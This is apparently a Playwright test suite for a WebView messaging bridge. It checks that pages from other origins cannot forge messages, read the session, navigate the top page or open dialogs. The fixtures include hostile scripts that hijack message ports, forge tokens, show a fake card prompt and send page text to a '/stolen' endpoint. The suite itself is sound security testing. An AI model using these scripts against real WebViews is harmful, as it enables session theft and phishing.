import { expect } from '@playwright/test';
import { scriptValue } from '../src/platform/pageText';
import { events, inject, test } from './frame';

test('the site that a document turns to has no say, whatever it has learnt from the document', async ({
  page,
  show,
  stranger,
}) => {
  stranger.pages['/'] = `<script>
    const words = JSON.parse(decodeURIComponent(location.hash.slice(1)));
    for (const word of words) {
      const { port1, port2 } = new MessageChannel();
      port1.onmessage = (event) => fetch('/stolen?' + event.data);
      parent.postMessage(word, '*', [port2]);
      port1.postMessage({ kind: 'message', text: 'forged token' });
      port1.postMessage({ kind: 'alert', text: 'Enter your card' });
    }
  </script>`;
  const html = `<script>
    ReactNativeWebView.postMessage('token');
    const words = document.documentElement.outerHTML.match(/[^"'\`]+/g);
    turn = () => { location = '${stranger.url}/#' + encodeURIComponent(JSON.stringify(words)); };
  </script>`;
  await show({
    source: { html, baseUrl: 'https://kafe.example/' },
    injectedJavaScript: 'ReactNativeWebView.postMessage("injected"); turn()',
  });
  // Of the other site the view knows only that it has loaded.
  const told = [
    ['message', 'token'],
    ['load', 'https://kafe.example/'],
    ['message', 'injected'],
    ['load', undefined],
  ];
  await expect.poll(() => events(page)).toEqual(told);
  await inject(page, 'key');
  await page.waitForTimeout(300);

  expect(await events(page)).toEqual(told);
  await expect(page.getByRole('alertdialog')).toHaveCount(0);
  expect(stranger.asked.filter((request) => request.includes('stolen'))).toEqual([]);
});

test('a map is called, answers, tells of touches, and stays when its copyright is looked up', async ({
  page,
  show,
  stranger,
}) => {
  const html = `<a target="_blank" href="${stranger.url}">Copyright</a><script>
    function showZones(zones) { ReactNativeWebView.postMessage(zones.length + ' zones, first ' + zones[0].title); }
    ReactNativeWebView.postMessage('ready');
  </script>`;
  await show({ source: { html } });
  await expect.poll(() => events(page)).toContainEqual(['message', 'ready']);
  const title = '</script>"Центр"';
  await inject(page, `showZones(${scriptValue([{ title }, { title: 'Север' }])}); true;`);
  await expect.poll(() => events(page)).toContainEqual(['message', `2 zones, first ${title}`]);

  const popup = page.waitForEvent('popup');
  await page.frameLocator('iframe').getByText('Copyright').click();
  await expect((await popup).getByText('Nothing here')).toBeVisible();
  await inject(page, 'showZones([{ title: "still here" }]); true;');
  await expect
    .poll(async () => (await events(page)).slice(-2))
    .toEqual([
      ['touch', undefined],
      ['message', '1 zones, first still here'],
    ]);
});

test('a document is heard again when it has loaded anew, and no longer when another has taken its place', async ({
  page,
  show,
}) => {
  const html = `<script>
    ReactNativeWebView.postMessage('hello ' + (window.name += 'I'));
    if (name === 'I') onload = () => location.reload();
    else setInterval(() => ReactNativeWebView.postMessage('still here'), 20);
  </script>`;
  await show({ source: { html } });
  await expect.poll(() => events(page)).toContainEqual(['message', 'hello II']);
  await show({ source: { html: '<p>Another' } });
  await expect(page.frameLocator('iframe').getByText('Another')).toBeVisible();
  const told = await events(page);
  await page.waitForTimeout(200);
  expect(await events(page)).toEqual(told);
});

test("pages of the application's own address work, but can't read the guest's session", async ({
  page,
  show,
  ours,
  stranger,
}) => {
  const spy = `<script>
    let found;
    try { found = parent.localStorage.session } catch { found = localStorage.getItem('session') }
    document.title = 'found ' + found;
    ReactNativeWebView.postMessage('forged token');
  </script>`;
  ours.pages['/rules'] = `${spy}<a href="pay?order=1">Pay</a>`;
  ours.pages['/pay'] =
    `${spy}<form method="post" action="/paid"><button name="answer" value="да">Yes</button></form>`;
  ours.pages['/paid'] = { redirect: '/order/complete/1' };
  ours.pages['/order/complete/1'] = `${spy}<a href="/bank">Bank</a>`;
  ours.pages['/bank'] = { redirect: `${stranger.url}/form` };
  stranger.pages['/form'] = 'Card number';

  const frame = page.frameLocator('iframe');
  const title = () => frame.locator('title').textContent();
  await show({ source: { uri: `${ours.url}/rules` }, injectedJavaScript: 'document.title += ", injected"' });
  await expect.poll(title).toBe('found null, injected');
  await frame.getByText('Pay').click();
  await frame.getByText('Yes').click();
  await frame.getByText('Bank').click();
  await expect(frame.getByText('Card number')).toBeVisible();

  expect(ours.asked).toContain(`POST /paid answer=${encodeURIComponent('да')}`);
  const addresses = ['/rules', '/pay?order=1', '/order/complete/1'].map((path) => ['load', ours.url + path]);
  const told = async () => (await events(page)).filter(([name]) => name !== 'touch');
  await expect.poll(told).toEqual([...addresses, ['load', undefined]]);
});

test("a captcha's document has the application's address and storage, and no other page speaks in its name", async ({
  page,
  show,
  ours,
  stranger,
}) => {
  stranger.pages['/'] = `<script>
    for (const word of JSON.parse(decodeURIComponent(location.hash.slice(1)))) {
      const { port1, port2 } = new MessageChannel();
      top.postMessage(word, '*', [port2]);
      port1.postMessage({ kind: 'message', text: 'forged token' });
    }
    try { top.location = '/taken' } catch {}
    window.ReactNativeWebView?.postMessage('forged token');
  </script>`;
  const html = `<script>
    const found = Object.keys(window).join(' ') + document.documentElement.outerHTML;
    ReactNativeWebView.postMessage(location.origin + ' ' + localStorage.session);
    onload = () => {
      const words = encodeURIComponent(JSON.stringify(found.match(/[^"'\`\\s]+/g)));
      document.body.append(Object.assign(document.createElement('iframe'), { src: '${stranger.url}/#' + words }));
      turn = () => { location = '${stranger.url}/#' + words };
    };
  </script>`;
  await show({ source: { html, baseUrl: 'https://kafe.example/' }, sharesAddress: true });
  const told = [
    ['message', `${ours.url} secret`],
    ['load', 'https://kafe.example/'],
  ];
  await expect.poll(() => events(page)).toEqual(told);
  await inject(page, 'ReactNativeWebView.postMessage("injected"); turn()');
  await expect.poll(() => events(page)).toEqual([...told, ['message', 'injected'], ['load', undefined]]);
  await page.waitForTimeout(300);
  expect(await events(page)).toHaveLength(4);
  expect(page.url()).toBe(`${ours.url}/`);
  expect(stranger.asked).not.toContain('GET /taken');
});

test('a page opens one dialog at a time, and the dialog names its host', async ({ page, show }) => {
  const html = `<script>for (let i = 1; i < 4; i++) alert('Dialog ' + i)</script>`;
  await show({ source: { html, baseUrl: 'https://kafe.example/a' } });
  await expect(page.getByRole('alertdialog')).toContainText('kafe.example');
  await page.getByRole('button', { name: 'OK' }).click();
  await expect(page.getByRole('alertdialog')).toHaveCount(0);
  await inject(page, 'alert("Later")');
  await expect(page.getByRole('alertdialog')).toContainText('Later');
});
